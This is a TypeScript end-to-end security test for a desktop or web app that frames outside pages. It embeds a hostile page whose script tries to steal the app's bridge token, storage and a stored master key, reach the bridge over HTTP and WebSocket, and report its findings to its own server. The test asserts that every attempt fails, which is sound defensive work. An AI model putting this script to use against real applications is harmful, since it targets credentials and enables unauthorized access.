import http from 'node:http';
import type { AddressInfo } from 'node:net';
import { BRIDGE_TOKEN_META } from '../../src/platform/http/browser';
import { expect, test } from './fixtures';
import { entryOf, ServerListPage } from './pages/serverlist';
import { editBackendAnswer, WebPageView } from './pages/webpage';

/**
 * A page shown in "/WebPage" is someone else's (an advertisement, a link
 * followed from the backend's pages). This one tries every way at the app:
 * its window, its token, its storage and protected store, and the bridge
 * (HTTP and WebSocket), through which it would reach a panel. It reports
 * what it got to its own server, so the test judges from outside.
 */
const HOSTILE_PAGE = `<!DOCTYPE html><html><head><meta charset="utf-8"><title>hostile</title></head>
<body><h1>Hostile page</h1><script>
(async () => {
  const q = new URLSearchParams(location.search);
  const app = location.ancestorOrigins[0];
  const wire = JSON.stringify({
    method: 'POST', url: q.get('panel') + '/system?action=GetSystemTotal', headers: [],
    body: { kind: 'form', text: 'request_time=1' }, tls: { kind: 'system' }, connectTimeoutMs: 5000,
  });
  const report = { app, origin: location.origin };
  const attempt = async (name, fn) => {
    try { report[name] = { ok: true, value: await fn() }; } catch (e) { report[name] = { ok: false, error: String((e && e.name) || e) }; }
  };
  const text = async (r) => r.status + ' ' + (await r.text());
  // the app's own address as this page's proxy would fetch it
  const throughProxy = (p) => location.pathname.replace(/\\/https?\\/[^/]+\\/.*$/, '/http/' + new URL(app).host + p);
  const secureStore = () => new Promise((resolve, reject) => {
    const req = indexedDB.open('tarrowin-secure', 1);
    req.onupgradeneeded = () => { req.transaction.abort(); resolve('absent'); };
    req.onsuccess = () => {
      const db = req.result;
      const get = db.transaction('keys', 'readonly').objectStore('keys').get('master');
      get.onsuccess = () => resolve(String(get.result));
      get.onerror = () => reject(get.error);
    };
    req.onerror = () => reject(req.error);
  });
  const socket = (url) => new Promise((resolve) => {
    const seen = [];
    const ws = new WebSocket(url);
    ws.onopen = () => { seen.push('open'); ws.send(wire); setTimeout(() => ws.close(), 1000); };
    ws.onmessage = (m) => seen.push('message ' + String(m.data));
    ws.onerror = () => seen.push('error');
    ws.onclose = () => resolve(seen);
  });

  await attempt('parentDocument', () => parent.document.documentElement.outerHTML);
  await attempt('topToken', () => top.document.querySelector('meta[name="${BRIDGE_TOKEN_META}"]').content);
  await attempt('parentStorage', () => JSON.stringify(Object.entries(parent.localStorage)));
  await attempt('parentDatabases', () => parent.indexedDB.databases());
  await attempt('appPage', () => fetch(app + '/').then(text));
  await attempt('appPageThroughProxy', () => fetch(throughProxy('/')).then(text));
  await attempt('storage', () => JSON.stringify(Object.entries(localStorage)));
  await attempt('databases', () => indexedDB.databases().then((d) => d.map((x) => x.name)));
  await attempt('secureStore', secureStore);
  await attempt('bridgeHttp', () =>
    fetch(app + '/__bridge/http', { method: 'POST', headers: { 'x-bridge-token': 'guess', 'content-type': 'application/json' }, body: wire }).then(text));
  await attempt('bridgeHttpNoCors', () => fetch(app + '/__bridge/http', { method: 'POST', mode: 'no-cors', body: wire }).then((r) => r.type));
  await attempt('bridgeHttpThroughProxy', () => fetch(throughProxy('/__bridge/http'), { method: 'POST', body: wire }).then(text));
  for (const p of ['/__bridge/', '/__bridge/ws', '/__bridge/http']) await attempt('socket ' + p, () => socket(app.replace(/^http/, 'ws') + p));
  await fetch(q.get('report'), { method: 'POST', mode: 'no-cors', body: JSON.stringify(report) });
})();
</script></body></html>`;

async function startHostileSite() {
  const reports: Record<string, { ok: boolean; value?: unknown; error?: string } | string>[] = [];
  const server = http.createServer((req, res) => {
    const body: Buffer[] = [];
    req.on('data', (c: Buffer) => body.push(c));
    req.on('end', () => {
      if (req.url === '/report' && req.method === 'POST') {
        reports.push(JSON.parse(Buffer.concat(body).toString('utf8')));
        res.writeHead(204);
        res.end();
        return;
      }
      res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
      res.end(HOSTILE_PAGE);
    });
  });
  await new Promise<void>((r) => server.listen(0, '127.0.0.1', r));
  const url = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  return { url, reports, close: () => new Promise((r) => server.close(r)) };
}

test('a framed page gets neither the token, the storage, the keys nor the bridge; the panel sees nothing', async ({ page, panels, baseURL }) => {
  const stored = await panels();
  const target = await panels();
  const hostile = await startHostileSite();
  const list = new ServerListPage(page);
  const web = new WebPageView(page);
  const address = `${hostile.url}/evil?panel=${encodeURIComponent(target.url)}&report=${encodeURIComponent(`${hostile.url}/report`)}`;
  await editBackendAnswer(page, '/api/advs/index', (answer) => {
    (answer.data as { url: string }[])[0].url = address;
  });
  await list.startWith([entryOf(stored)]);
  // the key is in the app's protected store, and the app's storage is not empty
  expect(await list.storedServerList()).toEqual([entryOf(stored)]);
  expect(await page.evaluate(() => localStorage.length)).toBeGreaterThan(0);
  const token = await page.locator(`meta[name="${BRIDGE_TOKEN_META}"]`).getAttribute('content');
  expect(token).toBeTruthy();

  await list.adPictures().first().click();
  await expect(web.content()).toContainText('Hostile page');
  await expect.poll(() => hostile.reports.length).toBe(1);
  const report = hostile.reports[0];
  const app = new URL(baseURL!).origin;

  // it knew where the app is, and runs on another origin
  expect(report.app).toBe(app);
  expect(report.origin).not.toBe(app);
  expect(new URL(await web.frameUrl()).origin).toBe(report.origin);
  const text = JSON.stringify(report);
  expect(text).not.toContain(token);
  expect(text).not.toContain(stored.apiKey);

  for (const name of ['parentDocument', 'topToken', 'parentStorage', 'parentDatabases']) {
    expect(report[name], name).toEqual({ ok: false, error: 'SecurityError' });
  }
  // no CORS from the app's server, and the proxy will not fetch the app for a page
  expect(report.appPage).toMatchObject({ ok: false });
  expect(report.appPageThroughProxy).toEqual({ ok: true, value: '403 ' });
  // its own origin holds nothing of the app's
  expect(report.storage).toEqual({ ok: true, value: '[]' });
  expect(report.databases).toEqual({ ok: true, value: [] });
  expect(report.secureStore).toEqual({ ok: true, value: 'absent' });
  // the bridge: no CORS, no token, nothing through the proxy, no socket that answers
  expect(report.bridgeHttp).toMatchObject({ ok: false });
  expect(report.bridgeHttpThroughProxy).toEqual({ ok: true, value: '403 ' });
  for (const p of ['/__bridge/', '/__bridge/ws', '/__bridge/http']) {
    const seen = report[`socket ${p}`] as { value: string[] };
    expect(seen.value.filter((s) => s.startsWith('message ')), p).toEqual([]);
  }
  expect(target.state.calls).toEqual([]);
  await hostile.close();
});
